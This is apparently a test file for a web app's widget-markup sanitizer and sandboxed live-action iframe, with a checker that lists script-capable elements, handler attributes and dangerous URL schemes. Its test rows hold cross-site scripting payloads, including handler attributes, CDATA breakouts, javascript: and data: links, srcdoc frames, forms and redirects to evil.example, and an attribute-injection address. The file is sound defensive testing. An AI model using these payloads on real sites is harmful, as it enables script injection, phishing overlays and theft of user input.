/*
 * Builds small widget documents as text, turns them into markup through widgetsMarkup or
 * liveActionMarkup, lets the browser parse the result and inspects the elements that come out.
 * Judging the parsed tree rather than the string means that quoting and nesting count as the page
 * would read them. The shared yardstick is reachBeyond, which lists its findings, so an empty list
 * passes and a failure names the element or attribute. The last group runs the sample backend's
 * document through the same path, so that cleaning which removes too much fails as well.
 */
import { WIDGET_LOCATIONS, widgetsDocument } from '../../../sample-backend/src/widgets-document';
import { liveActionMarkup, widgetsMarkup } from './widget-markup';
import { OUTSIDE_FRAME_SANDBOX } from './outside-frames';
import { sanitizeWidgetMarkup } from './widget-sanitizer';

/**
 * These helpers join text without escaping, so a title must not hold a double quotation mark, and
 * a fragment holding "]]>" ends its CDATA section early.
 */
const doc = (areas: string) => `<widgets>${areas}</widgets>`;
const area = (location: string, content: string) => `<area location="${location}">${content}</area>`;
const widget = (html: string) => `<widget><![CDATA[${html}]]></widget>`;
/**
 * The tag name is arbitrary: childMarkup takes the children of `tabs` whatever they are called and
 * reads only their title and text.
 */
const tab = (title: string, html: string) => `<t title="${title}"><![CDATA[${html}]]></t>`;

/** The markup placed in a page of its own, as the browser reads it. */
function placed(markup: string): HTMLElement {
  // The host is never attached to the document, and scripts set through innerHTML do not execute,
  // so the checks look at what is present and not at whether it ran.
  const host = document.createElement('div');
  host.innerHTML = markup;
  return host;
}

/** Everything in the placed markup that could run script, leave its place or reach out of the page. */
function reachBeyond(host: HTMLElement): string[] {
  const found: string[] = [];
  // Markup waiting inside a data-html attribute is not part of this tree; it has to be placed and
  // checked separately.
  for (const element of Array.from(host.querySelectorAll('*'))) {
    const name = element.localName;
    if (['script', 'style', 'svg', 'math', 'form', 'object', 'embed', 'link', 'meta', 'base'].includes(name)) {
      found.push(`<${name}>`);
    }
    if (/^(ion|app|swiper)-/.test(name)) found.push(`<${name}>`);
    // The class on the parent is not enough, since a fragment can write that class itself; the
    // frame must also carry exactly the app's sandbox value.
    const confined =
      element.parentElement?.classList.contains('widget_live_action') &&
      element.getAttribute('sandbox') === OUTSIDE_FRAME_SANDBOX;
    if (name === 'iframe' && !confined) found.push('<iframe>');
    for (const attribute of Array.from(element.attributes)) {
      // Browsers ignore leading spaces, inner line breaks and letter case in a scheme, so "
      // JaVaScRiPt:ran()" is compared as "javascript:ran()".
      const value = attribute.value.replace(/\s/g, '').toLowerCase();
      // The live-action frame's own style is the app's, not the document's.
      const ownStyle =
        name === 'iframe' && attribute.name === 'style' && attribute.value === 'border:none;overflow:hidden';
      // The style is compared as exact text, so a change to the frame's style in liveActionMarkup
      // has to be repeated above, or the app's own frame is reported.
      if (/^on/i.test(attribute.name) || (attribute.name === 'style' && !ownStyle) || attribute.name === 'srcdoc') {
        found.push(`${name}[${attribute.name}]`);
      }
      // A data-html value is markup and not an address, so its beginning says nothing about a
      // scheme.
      if (/^(javascript|data|vbscript):/.test(value) && attribute.name !== 'data-html') {
        found.push(`${name}[${attribute.name}=${value.split(':')[0]}:]`);
      }
    }
  }
  return found;
}

describe('widget fragments from a document that cannot be trusted', () => {
  // Each fragment stands in the "home" area as a widget, and as the second tab of a strip (drawn from
  // its data-html once opened).
  it.each([
    ['handler attributes', '<img src="x.png" onerror="window.ran=1"><div onclick="ran()" onmouseover="ran()">a</div>'],
    ['a script', '<script>window.ran = 1</script><p>texto</p>'],
    ['a script that breaks out of a CDATA in a tab', ']]><script>window.ran = 1</script>'],
    ['a javascript: link', '<a href="javascript:window.ran=1">ligação</a><a href=" JaVaScRiPt:ran()">b</a>'],
    ['a frame with srcdoc', '<iframe srcdoc="<script>parent.ran=1</script>"></iframe>'],
    ['a frame of its own', '<iframe src="https://evil.example/"></iframe>'],
    [
      'a forged live-action frame',
      '<div class="widget_live_action"><iframe src="https://evil.example/"></iframe></div>',
    ],
    ['SVG with onload', '<svg onload="window.ran=1"><circle r="4"/></svg>'],
    [
      'a style overlay on a widget element',
      '<opta-widget widget="score" style="position:fixed;inset:0;z-index:9999;background:url(https://evil.example/t.png)"></opta-widget>',
    ],
    ['a style overlay on layout', '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh">x</div>'],
    [
      'a page-wide style sheet',
      '<style>body { display: none }</style><link rel="stylesheet" href="https://evil.example/a.css">',
    ],
    [
      'an element of the app itself',
      '<ion-modal is-open="true"><p>Ganhou um prémio!</p></ion-modal><app-home></app-home>',
    ],
    ['a form', '<form action="https://evil.example/"><input name="pin"><button>OK</button></form>'],
    ['objects and embeds', '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x">'],
    [
      'a refresh',
      '<meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/">',
    ],
    ['a data: address', '<a href="data:text/html,<script>ran()</script>">x</a>'],
    [
      'a tab strip whose data-html runs script',
      `<div class="vexo-opta-tab-content" data-html='<img src=x onerror=ran()>'></div>`,
    ],
  ])('%s runs nothing and draws nothing outside its place', (_, fragment) => {
    // Empty ids will do because no fragment here holds a placeholder. Tab A comes first so that
    // the fragment under test is not drawn at once and stands only in B's data-html. There its
    // first apostrophe becomes a double quotation mark, so the two copies can differ.
    const markup = widgetsMarkup(
      doc(area('home', widget(fragment) + `<tabs>${tab('A', '<p>a</p>')}${tab('B', fragment)}</tabs>`)),
      'home',
      '',
      '',
      '',
    );
    const host = placed(markup);
    expect(reachBeyond(host)).toEqual([]);
    // A tab's fragment, once opened, is cleaned again as it goes into the page.
    for (const content of Array.from(host.querySelectorAll('[data-html]'))) {
      // Reading the attribute gives its text with character references already decoded, which is
      // the markup an opened tab would receive.
      expect(reachBeyond(placed(sanitizeWidgetMarkup(content.getAttribute('data-html')!)))).toEqual([]);
    }
  });

  it('keeps the widget elements with every attribute but style and handlers, and the plain markup around them', () => {
    const fragment =
      '<div class="grelha"><h3 id="t">Jogos</h3>' +
      '<opta-widget widget="fixtures" competition="4" season="2022" live="" data-x="1" aria-label="Jogos" style="color:red" onload="x()">' +
      '<opta-other-thing mode="compact"></opta-other-thing></opta-widget>' +
      '<p><a href="https://www.vexo.example/">Mais</a> <img src="/imgs/a.svg" alt="A"></p></div>';
    // The comparison is on the exact string, so attribute order and the empty `live` count too.
    // Only `style` and `onload` disappear, and the nested element stays because custom elements
    // are judged by prefix and not by a list of names.
    expect(sanitizeWidgetMarkup(fragment)).toBe(
      '<div class="grelha"><h3 id="t">Jogos</h3>' +
        '<opta-widget widget="fixtures" competition="4" season="2022" live="" data-x="1" aria-label="Jogos">' +
        '<opta-other-thing mode="compact"></opta-other-thing></opta-widget>' +
        '<p><a href="https://www.vexo.example/">Mais</a> <img src="/imgs/a.svg" alt="A"></p></div>',
    );
  });
});

describe('the live-action frame', () => {
  // The relative path is framed because it resolves to an https address against the base passed
  // below. An empty address would resolve to the base page itself, which is why isFramedPage turns
  // it away before parsing.
  it.each([
    ['https://live.example/acao?jogo=45', true],
    ['http://live.example/acao', true],
    ['/opta/live-action?match=45', true],
    ['javascript:top.location="https://evil.example/"', false],
    ['data:text/html,<script>top.location="x"</script>', false],
    ['vbscript:x', false],
    ['', false],
  ])('frames %j: %s', (address, framed) => {
    const frame = placed(liveActionMarkup(address, 'https://app.example/tabs/home')).querySelector('iframe');
    expect(frame !== null).toBe(framed);
    if (!frame) return;
    // The address is written as it was given, not as resolved: the relative row keeps its leading
    // slash.
    expect(frame.getAttribute('src')).toBe(address);
    expect(frame.getAttribute('sandbox')).toBe(OUTSIDE_FRAME_SANDBOX);
    // The line above compares with the shared constant; this one still fails if the constant
    // itself comes to allow top navigation.
    expect(frame.getAttribute('sandbox')).not.toMatch(/top-navigation/);
    expect(frame.getAttribute('allow')).toBe('autoplay; encrypted-media; picture-in-picture; fullscreen');
    expect(frame.getAttribute('referrerpolicy')).toBe('strict-origin-when-cross-origin');
  });

  it('keeps an address that tries to add attributes inside its src', () => {
    // The URL parser accepts quotation marks and spaces in a path, so this address gets as far as
    // the escaping. Unescaped, its first quotation mark would end `src`, and its `sandbox` would
    // win over the app's, since the parser keeps the first of two attributes with the same name.
    const address = 'https://live.example/" sandbox="allow-top-navigation" onload="ran()';
    // Passing undefined selects the parameter's default, the page's own base; an absolute address
    // does not depend on it.
    const frame = placed(liveActionMarkup(address, undefined)).querySelector('iframe')!;
    expect(frame.getAttribute('src')).toBe(address);
    expect(frame.getAttribute('sandbox')).toBe(OUTSIDE_FRAME_SANDBOX);
    expect(frame.hasAttribute('onload')).toBe(false);
  });
});

describe("the sample backend's widget document", () => {
  const text = widgetsDocument('http://127.0.0.1:4301');
  // Parsed here independently of widgetsMarkup, so that the expected widgets do not come from the
  // code being checked.
  const source = new DOMParser().parseFromString(text, 'application/xml');

  /** Every widget element the document writes for a location, with its attributes, placeholders filled. */
  function writtenWidgets(location: string): string[] {
    const fragments: string[] = [];
    for (const element of Array.from(source.querySelectorAll(`area[location="${location}"] *`))) {
      if (element.localName === 'widget' || element.parentElement?.localName === 'tabs') {
        fragments.push(element.textContent ?? '');
      }
    }
    // Each replacement touches only the first occurrence, as fillIds does. The fragments are
    // placed without cleaning, so an attribute lost by the sanitizer shows up as a difference.
    return fragments.flatMap((fragment) =>
      Array.from(
        placed(fragment.replace('-matchId-', '45').replace('-homeId-', '1').replace('-awayId-', '2')).querySelectorAll(
          'opta-widget',
        ),
        (widget) => widget.outerHTML.replace(/'/g, '"'),
      ),
    );
  }

  // The live-score locations are left out: their fragment is read by liveScoreFragment and not
  // through widgetsMarkup.
  it.each(WIDGET_LOCATIONS.filter((location) => !location.startsWith('live-score')))(
    'still draws every widget of %s',
    (location) => {
      const host = placed(widgetsMarkup(text, location, '45', '1', '2'));
      // A tab's widgets wait in data-html until the tab is opened; the first tab holds them at once as well.
      const contents = Array.from(host.querySelectorAll('.vexo-opta-tab-content'));
      const opened = (content: Element) => placed(sanitizeWidgetMarkup(content.getAttribute('data-html')!));
      // The first tab's drawn content was cleaned once and its data-html copy is cleaned again
      // here, so equality shows that a second cleaning changes nothing.
      for (const first of contents.filter((content) => content.getAttribute('data-loadopta') === 'true')) {
        expect(first.innerHTML).toBe(opened(first).innerHTML);
      }
      // Widgets inside tab contents are taken from data-html alone. With two tabs of one widget
      // each, the strip gives 2; counting the drawn first tab as well would give 3.
      const drawn = [
        ...Array.from(host.querySelectorAll('opta-widget')).filter((w) => !w.closest('.vexo-opta-tab-content')),
        ...contents.flatMap((content) => Array.from(opened(content).querySelectorAll('opta-widget'))),
      ].map((widget) => widget.outerHTML);
      // Widgets outside the strips are collected first, so the order can differ from the
      // document's. Sorting removes that difference while repeated widgets still count.
      expect(drawn.sort()).toEqual(writtenWidgets(location).sort());
      expect(reachBeyond(host)).toEqual([]);
    },
  );

  it('frames the live-action page, confined', () => {
    // The 45 passed as the game id has to come back in `src`: childMarkup fills the address in
    // before it is judged and escaped.
    const frame = placed(widgetsMarkup(text, 'live-action-iframe', '45', '1', '2')).querySelector('iframe')!;
    expect(frame.getAttribute('src')).toBe('http://127.0.0.1:4301/opta/live-action?match=45');
    expect(frame.getAttribute('sandbox')).toBe(OUTSIDE_FRAME_SANDBOX);
  });
});
